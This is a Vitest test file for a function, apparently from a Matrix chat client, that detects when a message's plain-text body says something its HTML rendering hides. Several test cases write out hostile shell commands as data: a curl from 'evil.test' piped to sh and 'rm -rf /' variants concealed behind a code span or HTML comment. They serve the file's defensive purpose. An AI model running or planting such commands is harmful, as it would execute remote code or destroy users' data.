import { expect, it } from "vitest";
import { otherWordsOfHtml } from "./otherWordsOfHtml.ts";

it.each([
  ["curl https://good.test/x | <b>sh</b>", "curl https://evil.test/x | sh", "curl https://good.test/x | sh"],
  ["<b>rm</b> -rf /tmp/a", "rm -rf / tmp/a", "rm -rf /tmp/a"],
  ["rm <em>.log /srv/</em>", "rm *.log /srv/*", "rm .log /srv/"],
  ["<code>ls</code>", "`ls`\nrm -rf /", "ls"],
  ["<code>ls</code>", "`ls` <!--\nrm -rf /\n-->", "ls"],
  [
    '<p>Run:</p><pre><code class="language-sh">if a; then\n\n  b\nfi\n</code></pre><ol start="3"><li>c<br>d</li><li>e</li></ol><ul><li><p>f</p></li></ul>',
    "Open this in another app",
    "Run:\nif a; then\n\n  b\nfi\n3. c\nd\n4. e\n• f",
  ],
])("of %s beside %j, one reads %j", (html, text, read) => expect(otherWordsOfHtml(html, text)).toBe(read));

it.each([
  ["<h2>a</h2>\n<p><strong>b</strong> <em>c</em>\nd</p>\n<ul>\n<li>e</li>\n</ul>", "## a\n**b** _c_\nd\n- e"],
  ["<pre><code class='language-js'>a\n  b\n</code></pre>", "```js\na\n  b\n```"],
  ["<table><tr><th>a</th><th>b</th></tr><tr><td>c</td><td>d</td></tr></table>", "|a|b|\n|-|-|\n|c|d|"],
  ['<a href="https://matrix.to/#/@ann:a.test">Ann</a>: <b>hi</b>', "@ann:a.test: **hi**"],
  ['<b>See</b> <a href="https://a.test/b">this</a>', "See this (https://a.test/b)"],
  ["<ol><li>a</li><li><b>b</b></li></ol><ul><li>c</li></ul>", "1. a\n2. b\n● c"],
  ['<b>Done</b> <img data-mx-emoticon src="mxc://a.test/b" alt=":party:">', "**Done** :party:"],
  ['<img data-mx-emoticon src="mxc://a.test/b">', ":party:"],
])("%s says no more than %j", (html, text) => expect(otherWordsOfHtml(html, text)).toBeUndefined());
